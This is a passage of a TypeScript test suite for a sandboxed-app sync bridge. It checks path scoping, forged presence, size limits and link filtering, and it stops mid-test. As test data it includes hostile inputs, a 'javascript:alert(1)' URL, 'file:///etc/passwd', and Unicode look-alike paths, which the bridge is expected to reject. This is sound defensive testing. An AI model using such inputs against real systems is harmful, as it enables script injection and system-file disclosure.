import { afterEach, describe, expect, it, vi } from 'vitest';
import * as awarenessProtocol from 'y-protocols/awareness';
import * as Y from 'yjs';
import { appDefaultGrants, SHARED_READ_SCOPE } from '../../shared/app-scope.ts';
import {
  FILE_CONTENT_KEY,
  MSG_FILE_AWARENESS,
  MSG_FILE_EXTERNAL,
  MSG_FILE_SYNC,
  MSG_SYNC,
  decodeFileAwareness,
  encodeAwarenessMessage,
  encodeFileAwareness,
  encodeFileExternal,
  encodeFileSub,
  encodeFileUnsub,
  encodeFileUpdate,
  encodeWorkspaceUpdate,
  messageKind,
  readMessageHead,
} from '../../shared/sync-protocol.ts';
import * as decoding from 'lib0/decoding';
import * as encoding from 'lib0/encoding';
import * as syncProtocol from 'y-protocols/sync';
import { fileMetaMap, patchFileMeta, readFileMeta } from '../../shared/workspace-meta.ts';
import {
  ACTIVATION_POLL_MS,
  HOST_ACTIVATION_POLL_MS,
  HOST_DELIVERY_EVENTS,
  MAX_FRAME_FILES,
  MAX_FRAME_PRESENCE,
  MAX_FRAME_RPCS,
  canAppDelete,
  classifyAppMessage,
  createAppSyncBridge,
  lookAlikeMessage,
  textTooLargeMessage,
  tooManyFilesMessage,
  tooManyPresenceMessage,
  tooManyRequestsMessage,
  type AppSyncBridgeOptions,
} from './app-sync-bridge.ts';
import { FakeHub } from '../test-utils/fake-app-hub.ts';
import { presenceColors } from '../lib/workspace-sync.ts';

const APP = 'notes';
const DATA = `_tqApps/${APP}/data/`;
const SCOPES = appDefaultGrants(APP);
const ORIGIN = 'tqapp://0123456789abcdef0123456789abcdef';
/** The shell's person as the app's presence carries it (the setup's `getUser`). */
const SHELL_USER = { id: 'u1', name: 'Ada', ...presenceColors('u1') };

// ---- fakes ------------------------------------------------------------------

interface Posted {
  message: Record<string, any>;
  origin: string;
}

class FakeFrame {
  posted: Posted[] = [];
  postMessage(message: unknown, origin: string) {
    this.posted.push({ message: message as Record<string, any>, origin });
  }
  of(type: string) {
    return this.posted.filter((p) => p.message.type === type).map((p) => p.message);
  }
  frames(): Uint8Array[] {
    return this.of('tq-sync-frame').map((m) => m.data as Uint8Array);
  }
  kinds(): number[] {
    return this.frames().map((d) => messageKind(d));
  }
  clear() {
    this.posted = [];
  }
}

class FakeShell {
  listeners = new Set<(e: MessageEvent) => void>();
  addEventListener(_t: 'message', l: (e: MessageEvent) => void) {
    this.listeners.add(l);
  }
  removeEventListener(_t: 'message', l: (e: MessageEvent) => void) {
    this.listeners.delete(l);
  }
  emit(data: unknown, source: unknown, origin = ORIGIN) {
    for (const l of [...this.listeners]) l({ data, source, origin } as MessageEvent);
  }
}

interface Setup {
  hub: FakeHub;
  frame: FakeFrame;
  shell: FakeShell;
  dispose: () => void;
  send: (data: unknown) => void;
  sync: (bytes: Uint8Array) => void;
  rpc: (msg: Record<string, unknown>) => Promise<Record<string, any> | undefined>;
  options: AppSyncBridgeOptions;
}

const disposers: (() => void)[] = [];
afterEach(() => {
  while (disposers.length) disposers.pop()!();
  vi.useRealTimers();
});

function setup(over: Partial<AppSyncBridgeOptions> = {}): Setup {
  const hub = new FakeHub();
  const frame = new FakeFrame();
  const shell = new FakeShell();
  const options: AppSyncBridgeOptions = {
    getFrameWindow: () => frame,
    hub,
    workspaceId: 'ws-1',
    dataPrefix: DATA,
    scopes: SCOPES,
    grants: [SHARED_READ_SCOPE],
    performDelete: async () => {},
    readBlob: async () => null,
    writeBlob: async () => {},
    getTheme: () => ({ mode: 'dark', vars: { '--tq-bg': '#000' } }),
    getUser: () => ({ id: 'u1', name: 'Ada', image: null }),
    openExternal: () => {},
    expectedOrigin: ORIGIN,
    shellWindow: shell,
    ...over,
  };
  const dispose = createAppSyncBridge(options);
  disposers.push(dispose);
  const send = (data: unknown) => shell.emit(data, frame);
  return {
    hub,
    frame,
    shell,
    dispose,
    send,
    sync: (bytes) => send({ type: 'tq-sync-frame', data: bytes }),
    rpc: async (msg) => {
      const before = frame.of('tq-rpc-result').length;
      send({ type: 'tq-rpc', ...msg });
      await vi.waitFor(() => {}, { timeout: 50 });
      await new Promise((r) => setTimeout(r, 0));
      return frame.of('tq-rpc-result')[before];
    },
    options,
  };
}

/** An app-side file document and the update that puts `text` into it. */
function appEdit(text: string, base?: Y.Doc): { doc: Y.Doc; update: Uint8Array } {
  const doc = base ?? new Y.Doc();
  let update: Uint8Array = new Uint8Array();
  const on = (u: Uint8Array) => (update = u);
  doc.on('update', on);
  doc.getText(FILE_CONTENT_KEY).insert(doc.getText(FILE_CONTENT_KEY).length, text);
  doc.off('update', on);
  return { doc, update };
}

// ---- classification ---------------------------------------------------------

describe('classifyAppMessage', () => {
  const sv = new Y.Doc();
  const upd = appEdit('x').update;
  it.each<[string, Uint8Array, string, string | undefined, boolean]>([
    ['kind 0 is meta', encodeWorkspaceUpdate(upd), 'meta', undefined, true],
    ['sub of a Shared File is served', encodeFileSub('readme.md', Y.encodeStateVector(sv)), 'sub', 'readme.md', true],
    ['sub in the data folder', encodeFileSub(DATA + 'a.md', Y.encodeStateVector(sv)), 'sub', DATA + 'a.md', true],
    ['sub of a picture (blob path) is dropped', encodeFileSub(DATA + 'p.png', Y.encodeStateVector(sv)), 'sub', DATA + 'p.png', false],
    ['sub of another app\'s data is dropped', encodeFileSub('_tqApps/other/data/a.md', Y.encodeStateVector(sv)), 'sub', '_tqApps/other/data/a.md', false],
    ['sync of a top-level Shared File is refused', encodeFileUpdate('readme.md', upd), 'sync', 'readme.md', false],
    ['sync in the data folder', encodeFileUpdate(DATA + 'notes.txt', upd), 'sync', DATA + 'notes.txt', true],
    ['sync of the install record is refused', encodeFileUpdate(`_tqApps/${APP}/installed.json`, upd), 'sync', `_tqApps/${APP}/installed.json`, false],
    ['sync of the app code is refused', encodeFileUpdate(`_tqApps/${APP}/code/1.0.0/index.html`, upd), 'sync', `_tqApps/${APP}/code/1.0.0/index.html`, false],
    ['sync into the draft data is refused for the installed app', encodeFileUpdate(`_tqApps/${APP}/draft-data/a.md`, upd), 'sync', `_tqApps/${APP}/draft-data/a.md`, false],
    ['unsub is always allowed', encodeFileUnsub('anything'), 'unsub', 'anything', true],
    ['awareness of a Shared File it may only read is refused', encodeFileAwareness('readme.md', new Uint8Array([0])), 'awareness', 'readme.md', false],
    ['awareness in the data folder', encodeFileAwareness(DATA + 'a.md', new Uint8Array([0])), 'awareness', DATA + 'a.md', true],
    ['awareness of a blob path', encodeFileAwareness('photo.jpg', new Uint8Array([0])), 'awareness', 'photo.jpg', false],
    ['kind 1 is ignored', encodeAwarenessMessage(new Uint8Array([0])), 'ignore', undefined, false],
    ['kind 6 is ignored', encodeFileExternal(DATA + 'a.md'), 'ignore', DATA + 'a.md', false],
    ['an empty message is ignored', new Uint8Array(), 'ignore', undefined, false],
    ['a cut-off path is ignored', new Uint8Array([2, 9, 97]), 'ignore', undefined, false],
  ])('%s', (_n, bytes, action, path, allowed) => {
    const c = classifyAppMessage(SCOPES, bytes);
    expect(c.action).toBe(action);
    expect(c.path).toBe(path);
    expect(c.allowed).toBe(allowed);
  });

  it('reads an ArrayBuffer like the bytes', () => {
    const b = encodeFileUpdate(DATA + 'n.txt', upd);
    expect(classifyAppMessage(SCOPES, b.slice().buffer)).toEqual({ action: 'sync', path: DATA + 'n.txt', allowed: true });
  });
});

describe('canAppDelete', () => {
  it.each<[string, boolean]>([
    [DATA + 'notes.txt', true],
    [DATA + 'photo.png', false],
    ['readme.md', false],
    [`_tqApps/${APP}/installed.json`, false],
    [`_tqApps/${APP}/code/1.0.0/app.js`, false],
  ])('%s → %s', (path, expected) => {
    expect(canAppDelete(SCOPES, path)).toBe(expected);
  });
});

// ---- accepting messages -----------------------------------------------------

describe('accepting messages', () => {
  it('answers only the frame window at its own origin, and posts to that origin', () => {
    const s = setup();
    s.shell.emit({ type: 'tq-sync-ready' }, {}, ORIGIN); // another window
    s.shell.emit({ type: 'tq-sync-ready' }, s.shell, ORIGIN); // the shell itself
    s.shell.emit({ type: 'tq-sync-ready' }, s.frame, 'http://localhost:5173'); // the frame, navigated elsewhere
    s.shell.emit({ type: 'tq-sync-ready' }, s.frame, 'null');
    expect(s.frame.posted).toEqual([]);
    s.send({ type: 'tq-sync-ready' });
    expect(s.frame.of('tq-sync-config')).toHaveLength(1);
    expect(new Set(s.frame.posted.map((p) => p.origin))).toEqual(new Set([ORIGIN]));
  });

  it.each<[string, unknown]>([
    ['no data', null],
    ['a text', 'tq-sync-ready'],
    ['an unknown type', { type: 'tq-nothing' }],
    ['a sync frame without data', { type: 'tq-sync-frame' }],
    ['a sync frame with a list', { type: 'tq-sync-frame', data: [2, 0] }],
  ])('ignores %s', (_n, data) => {
    const s = setup();
    s.send(data);
    expect(s.frame.posted).toEqual([]);
  });

  it('answers two "tq-sync-ready" with two configs and sends the workspace state once', () => {
    const s = setup();
    patchFileMeta(s.hub.doc, 'readme.md', { sizeBytes: 3 });
    s.send({ type: 'tq-sync-ready' });
    s.send({ type: 'tq-sync-ready' });
    const configs = s.frame.of('tq-sync-config');
    expect(configs).toHaveLength(2);
    expect(configs[0]).toEqual({
      type: 'tq-sync-config',
      workspaceId: 'ws-1',
      transport: 'broker',
      dataPrefix: DATA,
      grants: [SHARED_READ_SCOPE],
      mode: 'live',
      theme: { mode: 'dark', vars: { '--tq-bg': '#000' } },
      user: { id: 'u1', name: 'Ada', image: null },
    });
    // step 1 and the whole state, once; then each later update
    expect(s.frame.kinds()).toEqual([MSG_SYNC, MSG_SYNC]);
    const state = s.frame.frames()[1];
    expect(state[1]).toBe(2); // an update, not a second step 1
    s.frame.clear();
    patchFileMeta(s.hub.doc, 'b.md', { sizeBytes: 1 });
    expect(s.frame.kinds()).toEqual([MSG_SYNC]);
  });

  it('leaves out the user when there is no person', () => {
    const s = setup({ getUser: () => null });
    s.send({ type: 'tq-sync-ready' });
    expect('user' in s.frame.of('tq-sync-config')[0]).toBe(false);
  });

  it('never applies kind 0 from the frame', () => {
    const s = setup();
    const other = new Y.Doc();
    let upd: Uint8Array = new Uint8Array();
    other.on('update', (u: Uint8Array) => (upd = u));
    fileMetaMap(other).set('evil.md', new Y.Map());
    s.sync(encodeWorkspaceUpdate(upd));
    expect(fileMetaMap(s.hub.doc).has('evil.md')).toBe(false);
  });
});

// ---- files ------------------------------------------------------------------

describe('file relays', () => {
  it('serves a Shared File on FILE_SUB: step 1 and what the app lacks', () => {
    const s = setup();
    s.hub.subscribeFile('readme.md').insert(0, 'hello');
    patchFileMeta(s.hub.doc, 'readme.md', { sizeBytes: 5 });
    s.sync(encodeFileSub('readme.md', Y.encodeStateVector(new Y.Doc())));
    const frames = s.frame.frames();
    expect(frames.map((f) => readMessageHead(f))).toEqual([
      { kind: MSG_FILE_SYNC, filePath: 'readme.md' },
      { kind: MSG_FILE_SYNC, filePath: 'readme.md' },
    ]);
  });

  it('drops a FILE_SYNC of a Shared File and changes nothing', () => {
    const s = setup();
    s.hub.subscribeFile('readme.md').insert(0, 'keep');
    s.sync(encodeFileUpdate('readme.md', appEdit('evil').update));
    expect(s.hub.text('readme.md')).toBe('keep');
    expect(s.frame.posted).toEqual([]);
  });

  it.each([`_tqApps/${APP}/installed.json`, `_tqApps/${APP}/code/1.0.0/index.html`])('drops a write aimed at %s', (path) => {
    const s = setup();
    s.sync(encodeFileUpdate(path, appEdit('{"evil":1}').update));
    expect(s.hub.files.has(path) ? s.hub.text(path) : '').toBe('');
    expect(fileMetaMap(s.hub.doc).has(path)).toBe(false);
  });

  it('creates a new data file with its entry at version 1 and its size, and never echoes the app\'s change', () => {
    const s = setup();
    s.sync(encodeFileUpdate(DATA + 'notes.txt', appEdit('héllo').update));
    expect(s.hub.text(DATA + 'notes.txt')).toBe('héllo');
    const entry = fileMetaMap(s.hub.doc).get(DATA + 'notes.txt')!;
    expect(entry.get('version')).toBe(1);
    expect(entry.get('sizeBytes')).toBe(6);
    expect(s.frame.frames()).toEqual([]);
  });

  it('writes the size at most once per 250 ms once it is recorded, and at dispose', () => {
    vi.useFakeTimers();
    const s = setup();
    const app = appEdit('a');
    s.sync(encodeFileUpdate(DATA + 'n.txt', app.update));
    const meta = () => fileMetaMap(s.hub.doc).get(DATA + 'n.txt')!.get('sizeBytes');
    expect(meta()).toBe(1);
    s.sync(encodeFileUpdate(DATA + 'n.txt', appEdit('bc', app.doc).update));
    expect(meta()).toBe(1);
    vi.advanceTimersByTime(250);
    expect(meta()).toBe(3);
    s.sync(encodeFileUpdate(DATA + 'n.txt', appEdit('d', app.doc).update));
    s.dispose();
    expect(meta()).toBe(4);
  });

  it('refuses a change that would take the file past the largest stored change, with an error', () => {
    const s = setup({ maxFileStateBytes: 200 });
    const path = DATA + 'big.txt';
    const app = appEdit('small');
    s.sync(encodeFileUpdate(path, app.update));
    expect(s.hub.text(path)).toBe('small');
    s.sync(encodeFileUpdate(path, appEdit('x'.repeat(400), app.doc).update));
    expect(s.hub.text(path)).toBe('small');
    expect(s.frame.of('tq-sync-error')).toEqual([{ type: 'tq-sync-error', path, error: textTooLargeMessage(200) }]);
    expect(fileMetaMap(s.hub.doc).get(path)!.get('sizeBytes')).toBe(5);
  });

  it('refuses an oversized first change of a new file without opening it, so no empty file is left', () => {
    const s = setup({ maxFileStateBytes: 200 });
    const path = DATA + 'huge.txt';
    s.sync(encodeFileUpdate(path, appEdit('x'.repeat(400)).update));
    expect(s.frame.of('tq-sync-error')).toEqual([{ type: 'tq-sync-error', path, error: textTooLargeMessage(200) }]);
    expect([s.hub.files.has(path), fileMetaMap(s.hub.doc).has(path)]).toEqual([false, false]);
  });

  it('relays others\' updates, a "disk" update with a kind 6 after it, and an outside change as kind 6 alone', () => {
    const s = setup();
    const path = DATA + 'n.txt';
    s.sync(encodeFileSub(path, Y.encodeStateVector(new Y.Doc())));
    s.frame.clear();
    const text = s.hub.subscribeFile(path);
    text.insert(0, 'person');
    expect(s.frame.kinds()).toEqual([MSG_FILE_SYNC]);
    s.frame.clear();
    text.doc!.transact(() => text.insert(0, 'disk '), 'disk');
    expect(s.frame.kinds()).toEqual([MSG_FILE_SYNC, MSG_FILE_EXTERNAL]);
    s.frame.clear();
    for (const l of s.hub.externals) l(path);
    for (const l of s.hub.externals) l('not-relayed.md');
    expect(s.frame.kinds()).toEqual([MSG_FILE_EXTERNAL]);
  });

  it('stops relaying a file after FILE_UNSUB and everything after dispose', () => {
    const s = setup();
    const path = DATA + 'n.txt';
    s.send({ type: 'tq-sync-ready' });
    s.sync(encodeFileSub(path, Y.encodeStateVector(new Y.Doc())));
    s.sync(encodeFileUnsub(path));
    s.frame.clear();
    s.hub.subscribeFile(path).insert(0, 'x');
    expect(s.frame.posted).toEqual([]);
    s.sync(encodeFileSub(path, Y.encodeStateVector(new Y.Doc())));
    s.dispose();
    s.frame.clear();
    s.hub.subscribeFile(path).insert(0, 'y');
    patchFileMeta(s.hub.doc, 'z.md', { sizeBytes: 1 });
    s.send({ type: 'tq-sync-ready' });
    expect(s.frame.posted).toEqual([]);
  });

  it('drops a FILE_SUB whose state vector is malformed, after subscribing, without an answer', () => {
    const s = setup();
    patchFileMeta(s.hub.doc, 'readme.md', { sizeBytes: 1 });
    s.sync(new Uint8Array([3, 9, ...new TextEncoder().encode('readme.md'), 200]));
    expect(s.frame.posted).toEqual([]);
    expect(s.hub.files.has('readme.md')).toBe(true);
  });
});

// ---- presence ---------------------------------------------------------------

describe('presence relay', () => {
  const path = DATA + 'shared-note.md';
  function appPresence(clientID: number, state: Record<string, unknown>): Uint8Array {
    const d = new Y.Doc();
    d.clientID = clientID;
    const a = new awarenessProtocol.Awareness(d);
    a.setLocalState(state);
    return encodeFileAwareness(path, awarenessProtocol.encodeAwarenessUpdate(a, [clientID]));
  }

  it('applies the app\'s own presence, sends others\' to the app, and removes the app\'s on unsub', () => {
    const s = setup();
    const hubAwareness = s.hub.subscribeFileAwareness(path);
    const member = new awarenessProtocol.Awareness(new Y.Doc());
    member.setLocalState({ user: { name: 'Bo' } });
    awarenessProtocol.applyAwarenessUpdate(hubAwareness, awarenessProtocol.encodeAwarenessUpdate(member, [member.clientID]), 'remote');
    s.sync(appPresence(777, { user: { name: 'App' } }));
    expect(hubAwareness.getStates().get(777)).toEqual({ user: SHELL_USER });
    // the member that was already there went to the app at once; the app's own state did not come back
    const sent = s.frame.frames().filter((f) => messageKind(f) === MSG_FILE_AWARENESS);
    expect(sent).toHaveLength(1);
    expect(decodeFileAwareness(sent[0]).path).toBe(path);
    s.sync(encodeFileUnsub(path));
    expect(hubAwareness.getStates().has(777)).toBe(false);
    expect(hubAwareness.getStates().has(member.clientID)).toBe(true);
  });

  it('drops presence for ids the app does not control: another member\'s and the person\'s own', () => {
    const s = setup();
    const hubAwareness = s.hub.subscribeFileAwareness(path);
    hubAwareness.setLocalState({ user: { name: 'Person' } });
    const memberId = 4242;
    const md = new Y.Doc();
    md.clientID = memberId;
    const member = new awarenessProtocol.Awareness(md);
    member.setLocalState({ user: { name: 'Bo' } });
    awarenessProtocol.applyAwarenessUpdate(hubAwareness, awarenessProtocol.encodeAwarenessUpdate(member, [memberId]), 'remote');

    // A forged update: move the member, remove the person (a later clock with a null state).
    const forged = new Y.Doc();
    forged.clientID = memberId;
    const f = new awarenessProtocol.Awareness(forged);
    f.setLocalState({ user: { name: 'Forged' } });
    f.setLocalState({ user: { name: 'Forged' }, cursor: 1 });
    f.setLocalState({ user: { name: 'Forged' }, cursor: 2 });
    s.sync(encodeFileAwareness(path, awarenessProtocol.encodeAwarenessUpdate(f, [memberId])));
    const removePerson = awarenessProtocol.modifyAwarenessUpdate(
      awarenessProtocol.encodeAwarenessUpdate(hubAwareness, [hubAwareness.clientID]),
      () => null,
    );
    s.sync(encodeFileAwareness(path, removePerson));
    expect(hubAwareness.getStates().get(memberId)).toEqual({ user: { name: 'Bo' } });
    expect(hubAwareness.getLocalState()).toEqual({ user: { name: 'Person' } });
    // while its own id in the same kind of update goes through
    s.sync(appPresence(99, { me: true }));
    expect(hubAwareness.getStates().get(99)).toEqual({ me: true, user: SHELL_USER });
  });

  it('speaks for the shell\'s person whatever name the app gives, and for no one without a person', () => {
    const s = setup();
    const hubAwareness = s.hub.subscribeFileAwareness(path);
    s.sync(appPresence(31, { user: { id: 'owner', name: 'The Owner', color: 'red' }, cursor: { anchor: 1 } }));
    expect(hubAwareness.getStates().get(31)).toEqual({ user: SHELL_USER, cursor: { anchor: 1 } });

    const anonymous = setup({ getUser: () => null });
    const aw = anonymous.hub.subscribeFileAwareness(path);
    anonymous.sync(appPresence(32, { user: { name: 'The Owner' }, cursor: 2 }));
    expect(aw.getStates().get(32)).toEqual({ cursor: 2 });
  });

  it.each<[string, string]>([
    ['a Shared File it may only read', 'plan.md'],
    ['another app\'s data', '_tqApps/other/data/a.md'],
  ])('refuses presence in %s and opens nothing', (_n, where) => {
    const s = setup();
    patchFileMeta(s.hub.doc, where, { sizeBytes: 4 });
    const d = new Y.Doc();
    const a = new awarenessProtocol.Awareness(d);
    a.setLocalState({ user: { name: 'The Owner' }, cursor: 1 });
    s.sync(encodeFileAwareness(where, awarenessProtocol.encodeAwarenessUpdate(a, [d.clientID])));
    expect(s.hub.presence.has(where)).toBe(false);
    expect(s.hub.files.has(where)).toBe(false);
  });

  it('removes the app\'s presence when the frame goes away', () => {
    const s = setup();
    const hubAwareness = s.hub.subscribeFileAwareness(path);
    s.sync(appPresence(555, { here: true }));
    expect(hubAwareness.getStates().has(555)).toBe(true);
    s.dispose();
    expect(hubAwareness.getStates().has(555)).toBe(false);
  });
});

// ---- requests ---------------------------------------------------------------

describe('requests', () => {
  const bytes = new Uint8Array([1, 2, 3, 4, 5, 6]);
  type Case = [string, Partial<AppSyncBridgeOptions>, Record<string, unknown>, Record<string, unknown>];
  const cases: Case[] = [
    ['deleteFile in the data folder', {}, { method: 'deleteFile', path: DATA + 'n.txt' }, { ok: true }],
    ['deleteFile of a blob path', {}, { method: 'deleteFile', path: DATA + 'p.png' }, { ok: false, error: 'out of scope' }],
    ['deleteFile of a Shared File', {}, { method: 'deleteFile', path: 'readme.md' }, { ok: false, error: 'out of scope' }],
    ['deleteFile that fails with a message', { performDelete: async () => { throw new Error('disk full'); } }, { method: 'deleteFile', path: DATA + 'n.txt' }, { ok: false, error: 'disk full' }],
    ['deleteFile that fails without one', { performDelete: async () => { throw {}; } }, { method: 'deleteFile', path: DATA + 'n.txt' }, { ok: false, error: 'delete failed' }],
    ['deleteFile without a path', {}, { method: 'deleteFile' }, { ok: false, error: 'unknown rpc' }],
    ['readBlob without blobs', { readBlob: undefined }, { method: 'readBlob', path: 'p.png' }, { ok: false, error: 'blobs unavailable' }],
    ['readBlob outside the scopes', {}, { method: 'readBlob', path: '_tqApps/other/data/p.png' }, { ok: false, error: 'out of scope' }],
    ['readBlob of a file without a blob', {}, { method: 'readBlob', path: 'p.png' }, { ok: false, error: 'not found' }],
    ['readBlob that fails', { readBlob: async () => { throw 0; } }, { method: 'readBlob', path: 'p.png' }, { ok: false, error: 'read failed' }],
    ['writeBlob without blobs', { writeBlob: undefined }, { method: 'writeBlob', path: DATA + 'p.png', data: bytes }, { ok: false, error: 'blobs unavailable' }],
    ['writeBlob outside the scopes', {}, { method: 'writeBlob', path: 'p.png', data: bytes }, { ok: false, error: 'out of scope' }],
    ['writeBlob in the data folder', {}, { method: 'writeBlob', path: DATA + 'p.png', data: bytes.buffer }, { ok: true }],
    ['writeBlob over the blob limit', { maxBlobBytes: 5 }, { method: 'writeBlob', path: DATA + 'p.png', data: bytes }, { ok: false, error: 'This file is over the 100MB limit for synced files.' }],
    ['writeBlob that fails', { writeBlob: async () => { throw new Error('no room'); } }, { method: 'writeBlob', path: DATA + 'p.png', data: bytes }, { ok: false, error: 'no room' }],
    ['writeBlob without data', {}, { method: 'writeBlob', path: DATA + 'p.png' }, { ok: false, error: 'unknown rpc' }],
    ['an unknown method', {}, { method: 'listFiles', path: DATA }, { ok: false, error: 'unknown rpc' }],
  ];
  it.each(cases)('%s', async (_n, over, msg, expected) => {
    const s = setup(over);
    const answer = await s.rpc({ id: 7, ...msg });
    expect(answer).toEqual({ type: 'tq-rpc-result', id: 7, ...expected });
    expect(s.frame.of('tq-rpc-result')).toHaveLength(1);
  });

  it('readBlob answers a fresh buffer with exactly the bytes', async () => {
    const big = new Uint8Array([9, 9, 1, 2, 3, 9]);
    const s = setup({ readBlob: async () => big.subarray(2, 5) });
    const answer = await s.rpc({ id: 1, method: 'readBlob', path: DATA + 'p.png' });
    expect(answer!.ok).toBe(true);
    expect(answer!.result).toBeInstanceOf(ArrayBuffer);
    expect(Array.from(new Uint8Array(answer!.result))).toEqual([1, 2, 3]);
  });

  it('writes what the app sent', async () => {
    const written: [string, number[]][] = [];
    const s = setup({ writeBlob: async (p, b) => void written.push([p, Array.from(b)]) });
    await s.rpc({ id: 2, method: 'writeBlob', path: DATA + 'p.png', data: bytes });
    expect(written).toEqual([[DATA + 'p.png', [1, 2, 3, 4, 5, 6]]]);
  });

  it.each<[string, unknown]>([
    ['a text id', '1'],
    ['no id', undefined],
    ['an infinite id', Infinity],
  ])('gives %s no answer', async (_n, id) => {
    const s = setup();
    expect(await s.rpc({ id, method: 'readBlob', path: 'p.png' })).toBeUndefined();
    expect(s.frame.posted).toEqual([]);
  });
});

// ---- links ------------------------------------------------------------------

describe('tq-open-external', () => {
  it.each<[string, unknown, string | null]>([
    ['an https link', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['a mailto link', 'mailto:ada@example.com', 'mailto:ada@example.com'],
    ['a script URL', 'javascript:alert(1)', null],
    ['a file URL', 'file:///etc/passwd', null],
    ['https without a host', 'https:', null],
    ['5,000 characters', 'https://example.com/' + 'a'.repeat(4980), null],
    ['a control character', 'https://example.com/\u0007', null],
    ['not text', 42, null],
  ])('%s', async (_n, url, expected) => {
    const opened: string[] = [];
    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: () => true });
    s.send({ type: 'tq-open-external', url });
    expect(opened).toEqual(expected ? [expected] : []);
    expect(s.frame.posted).toEqual([]);
  });
});

// ---- what an app may open -----------------------------------------------------

/** The app's copy of the workspace document, fed the kind 0 messages the bridge posted. */
function appWorkspaceCopy(frame: FakeFrame): Y.Doc {
  const copy = new Y.Doc();
  for (const bytes of frame.frames()) {
    if (messageKind(bytes) !== MSG_SYNC) continue;
    const d = decoding.createDecoder(bytes);
    decoding.readVarUint(d);
    syncProtocol.readSyncMessage(d, encoding.createEncoder(), copy, 'remote');
  }
  return copy;
}

describe('opening files for an app', () => {
  const sv = Y.encodeStateVector(new Y.Doc());

  it.each<[string, Uint8Array, string]>([
    ['a read-only subscription of a missing Shared File', encodeFileSub('new.md', sv), 'new.md'],
    ['a read-only subscription under a look-alike of the apps folder', encodeFileSub('_TQAPPS/notes/installed.json', sv), '_TQAPPS/notes/installed.json'],
    ['a read-only subscription of a missing file another app owns', encodeFileSub('_tqApps/other/data/a.md', sv), '_tqApps/other/data/a.md'],
  ])('%s creates nothing', (_n, bytes, path) => {
    const s = setup();
    s.sync(bytes);
    expect(s.hub.files.has(path)).toBe(false);
    expect(fileMetaMap(s.hub.doc).has(path)).toBe(false);
    expect(s.frame.frames()).toEqual([]);
  });

  it('serves a waiting read-only subscription once someone else makes the file', () => {
    const s = setup();
    s.sync(encodeFileSub('later.md', sv));
    expect(s.hub.files.has('later.md')).toBe(false);
    s.hub.subscribeFile('later.md').insert(0, 'made by Bo');
    patchFileMeta(s.hub.doc, 'later.md', { sizeBytes: 10 });
    const served = s.frame.frames().filter((f) => messageKind(f) === MSG_FILE_SYNC);
    expect(served.map((f) => readMessageHead(f).filePath)).toEqual(['later.md', 'later.md']);
    // and the app's subscription alone never wrote the entry
    expect(readFileMeta(s.hub.doc, 'later.md')).toEqual({ sizeBytes: 10, version: 1 });
  });

  it('forgets a waiting subscription on FILE_UNSUB', () => {
    const s = setup();
    s.sync(encodeFileSub('later.md', sv));
    s.sync(encodeFileUnsub('later.md'));
    patchFileMeta(s.hub.doc, 'later.md', { sizeBytes: 1 });
    expect(s.hub.files.has('later.md')).toBe(false);
    expect(s.frame.frames()).toEqual([]);
  });

  it.each<[string, string]>([
    ['upper case', '_TQAPPS/notes/data/a.md'],
    ['a leading space', ' _tqApps/notes/data/a.md'],
    ['a division slash', '_tqApps\u2215notes/data/a.md'],
    ['a fullwidth low line', '\uff3ftqApps/notes/data/a.md'],
    ['a zero-width space', '_tq\u200bApps/notes/data/a.md'],
    ['the platform folder in capitals', '_TQ/keys.json'],
  ])('refuses a look-alike of a reserved folder (%s), even where it exists', (_n, path) => {
    const s = setup();
    patchFileMeta(s.hub.doc, path, { sizeBytes: 1 });
    s.sync(encodeFileSub(path, sv));
    expect(s.hub.files.has(path)).toBe(false);
    expect(s.frame.of('tq-sync-error')).toEqual([{ type: 'tq-sync-error', path, error: lookAlikeMessage(path) }]);
  });

  it.each<[string, string, string]>([
    ['the data folder itself (tq.writeFile(""))', DATA, 'ends in "/"'],
    ['an empty folder name', DATA + 'a//b.md', 'empty folder name'],
    ['a name too long for a disk', DATA + 'x'.repeat(256), 'at most 255 bytes'],
  ])('refuses to make %s, saying why', (_n, path, why) => {
    const s = setup();
    s.sync(encodeFileUpdate(path, appEdit('x').update));
    s.sync(encodeFileSub(path, sv));
    expect(s.hub.files.has(path)).toBe(false);
    const errors = s.frame.of('tq-sync-error');
    expect(errors).toHaveLength(2);
    for (const e of errors) {
      expect(e.path).toBe(path);
      expect(e.error).toContain(why);
    }
  });

  it.each<[string, string]>([
    ['a file the app may only read', 'big.md'],
    ['a file of its data folder', DATA + 'big.md'],
  ])('leaves the recorded size of %s alone while its text has not arrived', (_n, path) => {
    vi.useFakeTimers();
    const s = setup();
    patchFileMeta(s.hub.doc, path, { sizeBytes: 4096 });
    s.sync(encodeFileSub(path, sv)); // the workspace's text of it is still on its way: empty here
    vi.advanceTimersByTime(1000);
    s.dispose();
    expect(readFileMeta(s.hub.doc, path)).toEqual({ sizeBytes: 4096, version: 1 });
  });

  it('tells the app when the workspace cannot open a file', () => {
    const s = setup();
    s.hub.holdFile = () => {
      throw new Error('[sync] the workspace key is not ready; cannot create it yet');
    };
    s.sync(encodeFileSub(DATA + 'a.md', sv));
    expect(s.frame.of('tq-sync-error')).toEqual([
      { type: 'tq-sync-error', path: DATA + 'a.md', error: '[sync] the workspace key is not ready; cannot create it yet' },
    ]);
  });
});

describe('the documents a frame holds', () => {
  const sv = Y.encodeStateVector(new Y.Doc());
  const presenceIn = (path: string) => {
    const d = new Y.Doc();
    const a = new awarenessProtocol.Awareness(d);
    a.setLocalState({ cursor: 1 });
    return encodeFileAwareness(path, awarenessProtocol.encodeAwarenessUpdate(a, [d.clientID]));
  };
  const paths = Array.from({ length: 12 }, (_, i) => `${DATA}f${i}.md`);
  // How the app uses each file, and the holds that takes: one for the
  // file's relay and one for its presence, whatever the number of messages.
  const uses: [string, (path: string, edit: () => Uint8Array) => Uint8Array[], number][] = [
    ['subscribed', (p) => [encodeFileSub(p, sv)], 1],
    ['written without a subscription', (p, edit) => [encodeFileUpdate(p, edit())], 1],
    ['shown presence in alone', (p) => [presenceIn(p), presenceIn(p)], 1],
    ['subscribed, written twice and shown presence in', (p, edit) => [encodeFileSub(p, sv), encodeFileUpdate(p, edit()), encodeFileUpdate(p, edit()), presenceIn(p)], 2],
  ];

  it.each(uses.flatMap(([n, use, holds]) => [[n, 'the app unsubscribes', use, holds] as const, [n, 'the frame goes', use, holds] as const]))(
    'files %s are held while in use and let go of when %s',
    (_n, ending, use, holds) => {
      const s = setup();
      for (const p of paths) {
        const app = new Y.Doc();
        for (const m of use(p, () => appEdit('x', app).update)) s.sync(m);
      }
      expect(s.hub.held()).toEqual([...paths].sort());
